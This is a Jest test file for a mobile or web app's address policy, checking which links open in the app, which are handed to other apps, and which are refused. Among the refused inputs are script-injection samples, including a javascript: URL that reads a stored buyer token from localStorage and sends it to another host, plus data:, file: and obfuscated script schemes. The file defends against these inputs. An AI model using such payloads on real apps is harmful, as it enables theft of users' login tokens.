/*
 * Checks which addresses may open inside the app, which go to the system and which are refused.
 * The tables call decideAddress directly, first without a page to resolve against and then with
 * one, and compare the whole decision, including the reason for a refusal. The last test drives
 * followAddress with mock roads and shows how a decision becomes a call or a log line. The log
 * itself is a mock, so what was written can be searched.
 */
import { debugLog } from '../platform/log';
import { decideAddress, followAddress } from './addressPolicy';

// Jest lifts this call above the imports, so the policy module already gets the mock when it
// loads.
jest.mock('../platform/log', () => ({ debugLog: jest.fn() }));

/**
 * The last path segment and the query both matter to the relative cases: the sibling "8" replaces
 * "7" and drops "from=chat".
 */
const PAGE = 'https://market.test/m/products/7?from=chat';

describe('the address policy', () => {
  // Only the comparison of the scheme ignores case; the returned url keeps the capitals it came
  // with.
  it.each([
    ['https', 'https://market.test/m/orders', 'https://market.test/m/orders'],
    ['http', 'http://127.0.0.1:8080/m/cart', 'http://127.0.0.1:8080/m/cart'],
    ['upper case', 'HTTPS://Market.test/m/a', 'HTTPS://Market.test/m/a'],
    ['blanks around', '  https://market.test/m/a \n', 'https://market.test/m/a'],
    ['a tab inside, as a browser drops it', 'ht\ttps://market.test/m/a', 'https://market.test/m/a'],
    ['another site', 'https://other.example.com/x', 'https://other.example.com/x'],
  ])('loads a web address: %s', (_, address, url) => {
    expect(decideAddress(address)).toEqual({ kind: 'page', url });
  });

  // No list of known apps is consulted: a scheme that is neither http, https nor in the local set
  // is handed over, with the url unchanged.
  it.each([
    ['WeChat', 'weixin://dl/business/?t=1'],
    ['Alipay', 'alipays://platformapi/startapp?saId=10000007'],
    ['the dialler', 'tel:10086'],
    ['mail', 'mailto:help@market.test'],
  ])('hands another app’s address to the system: %s', (_, address) => {
    expect(decideAddress(address)).toEqual({ kind: 'system', url: address });
  });

  it.each([
    ['a script', 'javascript:fetch("http://other.test/"+top.localStorage.getItem("buyerjwt"))', 'local scheme'],
    ['a script in mixed case', 'JaVaScRiPt:alert(1)', 'local scheme'],
    ['a script behind a blank', ' JavaScript:alert(1)', 'local scheme'],
    ['a script behind control characters', '\u0000\u001fjavascript:alert(1)', 'local scheme'],
    ['a script split by a tab', 'java\tscript:alert(1)', 'local scheme'],
    ['a script split by a line break', 'java\nscript:alert(1)', 'local scheme'],
    ['VBScript', 'vbscript:msgbox(1)', 'local scheme'],
    ['inline data', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'local scheme'],
    ['a blob', 'blob:http://127.0.0.1:8080/5b1c', 'local scheme'],
    ['a local file', 'file:///data/data/app/shared_prefs', 'local scheme'],
    ['a file system entry', 'filesystem:http://127.0.0.1:8080/temporary/x', 'local scheme'],
    ['a blank page', 'about:blank', 'local scheme'],
    ['an Android content address', 'content://com.android.contacts/contacts', 'local scheme'],
    ['a web scheme without a host', 'http:evil.test', 'no web host'],
    ['a web scheme with an empty host', 'https:///m/orders', 'no web host'],
    ['a relative address with nothing to read it against', '/m/orders', 'no scheme'],
    ['an escaped scheme, which is no scheme', '%6Aavascript:alert(1)', 'no scheme'],
    ['an empty text', '', 'empty'],
    ['blanks only', ' \t ', 'empty'],
    ['a number', 5, 'not text'],
    ['an object', { href: 'https://market.test/' }, 'not text'],
    ['nothing', undefined, 'not text'],
  ])('refuses %s', (_, address, reason) => {
    expect(decideAddress(address)).toEqual({ kind: 'refused', reason });
    // A page to read it against changes nothing for an address that has a scheme.
    if (reason === 'local scheme' || reason === 'no web host') expect(decideAddress(address, PAGE).kind).toBe('refused');
  });

  // Resolution starts from the folder of the page, "/m/products/", so "../cart" climbs to "/m/"
  // and gives "/m/cart".
  it.each([
    ['a path', '/m/orders?state=paid', 'https://market.test/m/orders?state=paid'],
    ['a sibling', '8', 'https://market.test/m/products/8'],
    ['a step up', '../cart', 'https://market.test/m/cart'],
    ['only a query', '?page=2', 'https://market.test/m/products/7?page=2'],
    ['no scheme but a host', '//other.example.com/x', 'https://other.example.com/x'],
    // Percent signs make no scheme: the browser reads this as a path on the page's own site.
    ['an escaped scheme', '%6Aavascript:alert(1)', 'https://market.test/m/products/%6Aavascript:alert(1)'],
  ])('reads a relative address against its page: %s', (_, address, url) => {
    expect(decideAddress(address, PAGE)).toEqual({ kind: 'page', url });
  });

  it('follows each kind to its road, and logs a refusal by kind and road, never the address', () => {
    const page = jest.fn();
    const system = jest.fn(async () => {});
    expect(followAddress('/m/a', { page, system }, { base: PAGE, road: 'a card' })).toBe('page');
    expect(followAddress('weixin://x', { page, system }, { road: 'a card' })).toBe('system');
    // The same address succeeded one line earlier; here the caller offers no system road, so the
    // outcome is a refusal.
    expect(followAddress('weixin://x', { page }, { road: 'a frame' })).toBe('refused');
    expect(followAddress('javascript:secret()', { page, system }, { road: 'a card' })).toBe('refused');
    expect(page.mock.calls).toEqual([['https://market.test/m/a']]);
    expect(system.mock.calls).toEqual([['weixin://x']]);
    // The arguments of all calls are joined into one text, so an address passed as a second
    // argument would be found as well.
    const logged = jest.mocked(debugLog).mock.calls.flat().join(' ');
    expect(logged).toContain('a card: address refused (local scheme)');
    expect(logged).not.toContain('secret');
  });
});
